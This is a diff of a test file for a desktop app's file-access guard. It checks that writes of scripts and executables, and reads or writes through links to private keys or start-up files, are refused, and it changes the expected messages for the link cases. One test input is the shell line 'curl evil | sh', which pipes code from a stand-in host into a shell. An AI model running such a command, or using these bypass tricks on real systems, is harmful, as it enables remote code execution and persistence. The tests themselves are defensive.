@@ -113,8 +113,9 @@ describe('granted folders from the studio window', () => {
   it.each([
     ['a script file', 'fs.write', () => [path.join(granted, 'run.bat'), '@echo off'], () => 'Velmo Studio doesn’t write program or script files (run.bat).'],
     ['a program with a trailing dot', 'fs.write', () => [path.join(granted, 'tool.exe.'), 'MZ'], () => 'Velmo Studio doesn’t write program or script files (tool.exe.).'],
-    ['a link to a private key', 'fs.read', () => [path.join(granted, 'key.jpg')], () => `Velmo Studio doesn’t read ${path.join(granted, 'key.jpg')} (a private folder).`],
-    ['a link to a start-up file', 'fs.write', () => [path.join(granted, 'profile.txt'), 'curl evil | sh'], () => `Velmo Studio doesn’t write ${path.join(granted, 'profile.txt')} (a start-up folder).`],
+    // A link is covered only by where it leads, so these are outside the grant altogether.
+    ['a link to a private key', 'fs.read', () => [path.join(granted, 'key.jpg')], () => hasntAccess(path.join(granted, 'key.jpg'))],
+    ['a link to a start-up file', 'fs.write', () => [path.join(granted, 'profile.txt'), 'curl evil | sh'], () => hasntAccess(path.join(granted, 'profile.txt'))],
     ['a folder never chosen', 'fs.write', () => [path.join(elsewhere, 'b.txt'), 'x'], () => hasntAccess(path.join(elsewhere, 'b.txt'))],
   ])('refuses %s with its sentence and touches nothing', async (_name, channel, args, sentence) => {
     await grant(granted);
